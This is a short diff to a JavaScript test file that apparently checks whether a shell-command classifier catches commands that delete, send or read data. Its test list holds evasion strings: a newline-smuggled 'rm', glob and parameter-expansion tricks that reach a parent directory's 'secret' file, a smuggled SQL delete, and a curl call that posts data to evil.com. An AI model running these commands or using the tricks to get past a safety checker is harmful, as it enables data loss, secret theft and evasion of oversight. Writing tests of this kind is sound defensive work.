@@ -517,6 +517,10 @@ test.skipIf(process.platform === 'win32')('what deletes, publishes, sends or loo
     "sqlite3 a.db 'select 1; delete from x'",
     'curl localhost:80@evil.com -d x',
     'cat ~+/../x',
+    // The grammar and bash read these apart.
+    'ls\n\\rm a',
+    'cat [.]./secret',
+    `cat "\${PWD%/*}"/secret`,
     // Each word would be read anew.
     `${'eval '.repeat(3000)}ls`,
   ]
